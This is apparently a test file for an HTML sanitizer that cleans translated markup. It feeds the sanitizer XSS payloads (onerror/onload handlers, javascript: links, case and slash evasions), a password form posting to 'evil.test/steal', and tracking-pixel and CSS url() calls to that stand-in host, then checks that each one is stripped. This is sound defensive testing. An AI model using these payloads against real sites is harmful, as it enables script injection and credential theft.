import { render } from '@testing-library/react';
import { describe, expect, it, vi } from 'vitest';

import { SafeHtml, sanitizeHtml } from './SafeHtml';

describe('SafeHtml', () => {
  it('keeps the markup of a translation and drops active content', () => {
    const { container } = render(
      <SafeHtml
        html={
          '<p>Bonjour <b>monde</b><img src="x" onerror="alert(1)"><a href="javascript:alert(2)">go</a></p><script>alert(3)</script>'
        }
      />,
    );
    const html = container.innerHTML;
    expect(container.querySelector('b')?.textContent).toBe('monde');
    expect(html).not.toMatch(/onerror|javascript:|<script/);
    expect(container.textContent).toBe('Bonjour mondego');
  });
});

describe('sanitizeHtml', () => {
  const servers = ['http://127.0.0.1:8787'];

  it('a piece made safe once is made safe again for other servers, not reused', () => {
    const html = '<p>x</p><img src="http://127.0.0.1:8787/a.png" alt="a">';
    expect(sanitizeHtml(html, servers)).toContain('<img');
    expect(sanitizeHtml(html, ['http://127.0.0.1:9999'])).not.toContain('<img');
    expect(sanitizeHtml(html, servers)).toContain('<img');
  });

  it.each([
    [
      'a form with a password field',
      '<form action="https://evil.test/steal"><input type="password" name="p"><button>Sign in</button></form>',
      /<form|<input|<button/,
    ],
    ['a style with url(…)', '<p style="background:url(https://evil.test/t.png)">x</p>', /style|evil/],
    ['a style element', '<style>p{background:url(https://evil.test/t.png)}</style><p>x</p>', /<style|evil/],
    ['a picture from another host', '<img src="https://evil.test/pixel.png" alt="p">', /evil/],
    [
      'a srcset naming another host',
      '<img srcset="http://127.0.0.1:8787/a.png 1x, https://evil.test/b.png 2x">',
      /evil/,
    ],
    ['a javascript: link', '<a href="javascript:alert(1)">go</a>', /javascript:/],
    ['a select with options', '<select><option>1</option></select>', /<select|<option/],
    [
      'event handlers in any case and spacing',
      '<IMG SRC=x ONERROR = "a()"><svg/onload=b()><p x=1 onclick=c()>',
      /on(error|load|click)|a\(\)|b\(\)|c\(\)/i,
    ],
  ])('strips %s', (_n, html, gone) => {
    const clean = sanitizeHtml(html, servers);
    expect(clean).not.toMatch(gone);
  });

  /** Every event attribute and `javascript:` address in the tree `html` parses to. */
  function active(html: string): string[] {
    const doc = new DOMParser().parseFromString(html, 'text/html');
    const found: string[] = [];
    for (const el of doc.querySelectorAll('*'))
      for (const a of el.attributes)
        if (/^on/i.test(a.name) || /^\s*javascript:/i.test(a.value)) found.push(`${el.localName}@${a.name}`);
    return found;
  }

  it.each([
    ['a picture that fails', '<p>a</p><img src=x onerror="window.__ran = true"><p>b</p>', '<p>a</p><p>b</p>'],
    ['an svg that loads', '<svg onload="window.__ran = true"><circle r="1"></circle></svg>', null],
    ['a javascript: link', '<a href="javascript:window.__ran = true">go</a>', '<a>go</a>'],
    ['a handler in upper case behind a slash', '<IMG/SRC="x"/ONERROR=alert(1)>', ''],
    [
      'a handler in an svg link',
      '<svg><a xlink:href="javascript:alert(1)" onclick="alert(2)"><text>t</text></a></svg>',
      null,
    ],
  ])('leaves no event attribute and no javascript: from %s', (_n, html, expected) => {
    const clean = sanitizeHtml(html, servers);
    expect(active(clean)).toEqual([]);
    expect(clean).not.toMatch(/javascript:|\son\w+=/i);
    if (expected !== null) expect(clean).toBe(expected);
  });

  it('never hands the browser a handler to parse', () => {
    // A page under a Content-Security-Policy reports every handler its parser meets, even in an
    // inert document, so what reaches a parser must carry none.
    const parsed: string[] = [];
    const original = DOMParser.prototype.parseFromString;
    const spy = vi.spyOn(DOMParser.prototype, 'parseFromString').mockImplementation(function (
      this: DOMParser,
      text,
      type,
    ) {
      parsed.push(String(text));
      return original.call(this, text, type);
    });
    sanitizeHtml(
      '<p>a</p><img src=x onerror=alert(1)><svg onload=alert(2)></svg><a href=# onclick=alert(3)>c</a>',
      servers,
    );
    spy.mockRestore();
    expect(parsed.length).toBeGreaterThan(0);
    expect(parsed.flatMap(active)).toEqual([]);
  });

  it.each([
    ['a picture at an address relative to the app', '<p>a<img src="x" alt="broken"></p>', '<p>a</p>'],
    ['a picture on no server at all', '<img src="//evil.test/p.png">', ''],
  ])('drops %s', (_n, html, expected) => {
    expect(sanitizeHtml(html, servers)).toBe(expected);
  });

  it.each([
    ['text markup', '<p>Bonjour <b>monde</b> <i>et</i> <a href="https://example.org/page">lien</a></p>'],
    ['a picture from a server of the settings', '<img src="http://127.0.0.1:8787/uploads/a.png" alt="a">'],
    ['a picture inline as data:', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="d">'],
    ['a list and a table', '<ul><li>one</li></ul><table><tbody><tr><td>1</td></tr></tbody></table>'],
    ['text that reads like a handler', '<p>Switch it on=now, or leave it onerror-free.</p>'],
  ])('keeps %s', (_n, html) => {
    expect(sanitizeHtml(html, servers)).toBe(html);
  });
});
